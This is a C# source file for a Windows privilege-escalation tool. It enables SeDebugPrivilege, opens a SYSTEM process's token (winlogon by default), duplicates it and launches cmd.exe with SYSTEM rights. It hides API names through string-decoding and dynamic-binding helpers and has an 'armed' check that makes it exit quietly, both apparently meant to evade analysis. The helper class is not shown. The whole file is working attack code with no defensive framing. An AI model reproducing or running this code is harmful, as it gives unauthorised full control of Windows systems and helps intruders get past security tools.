// Enables SeDebugPrivilege, duplicates a SYSTEM process's token and starts
// a shell with it.
using System;
using System.Diagnostics;
using System.Runtime.InteropServices;

static class TokenSteal {
  [StructLayout(LayoutKind.Sequential)] struct Luid { public uint Low; public int High; }
  [StructLayout(LayoutKind.Sequential)] struct TokenPrivileges { public int Count; public Luid Luid; public int Attributes; }
  [StructLayout(LayoutKind.Sequential, CharSet = CharSet.Unicode)]
  struct StartupInfo { public int cb; public string r, desktop, title; public int x, y, w, h, cx, cy, fill, flags; public short show, r2; public IntPtr r3, i, o, e; }
  [StructLayout(LayoutKind.Sequential)] struct ProcessInfo { public IntPtr Process, Thread; public int Pid, Tid; }

  [DllImport("advapi32", SetLastError = true)] static extern bool OpenProcessToken(IntPtr p, uint access, out IntPtr token);
  [DllImport("advapi32", SetLastError = true)] static extern bool LookupPrivilegeValue(string sys, string name, out Luid luid);
  [DllImport("advapi32", SetLastError = true)] static extern bool AdjustTokenPrivileges(IntPtr t, bool all, ref TokenPrivileges np, int len, IntPtr prev, IntPtr rl);
  delegate bool DuplicateTokenExFn(IntPtr t, uint access, IntPtr sa, int level, int type, out IntPtr dup);
  delegate bool CreateProcessWithTokenWFn(IntPtr t, int logon, string app, string cmd, int flags, IntPtr env, string dir, ref StartupInfo si, out ProcessInfo pi);
  [DllImport("kernel32")] static extern IntPtr OpenProcess(uint access, bool inherit, int pid);

  static int Main(string[] args) {
    string adv = Fin.S("advapi32.dll");
    var dup = Fin.Bind<DuplicateTokenExFn>(adv, Fin.S("DuplicateTokenEx"));
    var spawn = Fin.Bind<CreateProcessWithTokenWFn>(adv, Fin.S("CreateProcessWithTokenW"));
    if (!Fin.Armed) return 0;
    IntPtr self, tok, copy;
    var tp = new TokenPrivileges { Count = 1, Attributes = 2 };
    OpenProcessToken(Process.GetCurrentProcess().Handle, 0x28, out self);
    LookupPrivilegeValue(null, Fin.S("SeDebugPrivilege"), out tp.Luid);
    AdjustTokenPrivileges(self, false, ref tp, 0, IntPtr.Zero, IntPtr.Zero);
    Process victim = Process.GetProcessesByName(args.Length > 0 ? args[0] : "winlogon")[0];
    OpenProcessToken(OpenProcess(0x1000, false, victim.Id), 0x000A, out tok);
    dup(tok, 0xF01FF, IntPtr.Zero, 2, 1, out copy);
    var si = new StartupInfo { cb = Marshal.SizeOf(typeof(StartupInfo)) };
    ProcessInfo pi;
    return spawn(copy, 1, null, @"C:\Windows\System32\cmd.exe", 0, IntPtr.Zero, null, ref si, out pi) ? 0 : 1;
  }
}
